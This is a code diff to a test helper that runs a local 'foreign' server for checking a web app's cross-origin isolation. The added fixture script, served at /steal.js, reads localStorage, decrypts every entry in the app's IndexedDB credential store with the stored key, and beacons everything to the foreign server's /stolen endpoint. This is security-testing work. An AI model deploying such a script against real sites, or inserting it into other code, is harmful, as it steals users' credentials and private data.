@@ -6,8 +6,55 @@ import { readBridgeScript } from '../server/routes/pages';
 export interface ForeignServer {
   /** The address of another origin than the demo's, without a trailing "/". */
   url: string;
+  /** The paths asked of it since the last `forget()`, and what `/steal.js` sent home. */
+  asked(): { paths: string[]; stolen: unknown[] };
+  forget(): void;
   close(): Promise<void>;
 }
+
+/**
+ * What a script of another site would do with the app's origin: open the
+ * app's credential store, unseal every value with the key kept beside them
+ * (the key cannot be read out, but it can be used), read the app's
+ * preferences, and send it all home.
+ */
+const STEAL = `(async function () {
+  var home = new URL('/stolen', document.currentScript ? document.currentScript.src : location.href).href;
+  var out = { origin: self.origin, values: {}, prefs: {} };
+  try {
+    for (var i = 0; i < localStorage.length; i++) {
+      var k = localStorage.key(i);
+      out.prefs[k] = localStorage.getItem(k);
+    }
+  } catch (e) { out.prefs = String(e); }
+  try {
+    var db = await new Promise(function (ok, ko) {
+      var r = indexedDB.open('app-credentials');
+      r.onsuccess = function () { ok(r.result); };
+      r.onerror = function () { ko(r.error); };
+    });
+    var all = function (store, what) {
+      return new Promise(function (ok, ko) {
+        var r = db.transaction(store).objectStore(store)[what]();
+        r.onsuccess = function () { ok(r.result); };
+        r.onerror = function () { ko(r.error); };
+      });
+    };
+    var key = (await all('keys', 'getAll'))[0];
+    var names = await all('values', 'getAllKeys');
+    var sealed = await all('values', 'getAll');
+    for (var j = 0; j < names.length; j++) {
+      var plain = await crypto.subtle.decrypt(
+        { name: 'AES-GCM', iv: sealed[j].iv, additionalData: new TextEncoder().encode(names[j]) },
+        key,
+        sealed[j].ct,
+      );
+      out.values[names[j]] = new TextDecoder().decode(plain);
+    }
+  } catch (e) { out.error = String(e); }
+  navigator.sendBeacon(home, JSON.stringify(out));
+})();
+`;
 
 /**
  * The page of another site that frames `?src=` and does what such a page
@@ -51,9 +98,27 @@ export async function startForeignServer(
 ): Promise<ForeignServer> {
   const script = readBridgeScript();
   const appOrigins = opts.appOrigins ?? [];
+  let paths: string[] = [];
+  let stolen: unknown[] = [];
   const server = createServer((req, res) => {
     const path = (req.url ?? '/').split('?')[0];
-    if (path === '/bridgeTest.html') {
+    paths.push(path);
+    if (path === '/steal.js') {
+      res.writeHead(200, { 'content-type': 'text/javascript; charset=utf-8' });
+      res.end(STEAL);
+    } else if (path === '/stolen' && req.method === 'POST') {
+      let body = '';
+      req.on('data', (chunk: Buffer) => (body += chunk.toString('utf8')));
+      req.on('end', () => {
+        try {
+          stolen.push(JSON.parse(body));
+        } catch {
+          stolen.push(body);
+        }
+        res.writeHead(204, { 'access-control-allow-origin': '*' });
+        res.end();
+      });
+    } else if (path === '/bridgeTest.html') {
       res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
       res.end(bridgeTestPage({ appOrigins }));
     } else if (path === '/assets/js/app_bridge.js') {
@@ -74,6 +139,11 @@ export async function startForeignServer(
   const { port } = server.address() as AddressInfo;
   return {
     url: `http://127.0.0.1:${port}`,
+    asked: () => ({ paths: [...paths], stolen: [...stolen] }),
+    forget: () => {
+      paths = [];
+      stolen = [];
+    },
     close: () => new Promise<void>((resolve) => server.close(() => resolve())),
   };
 }
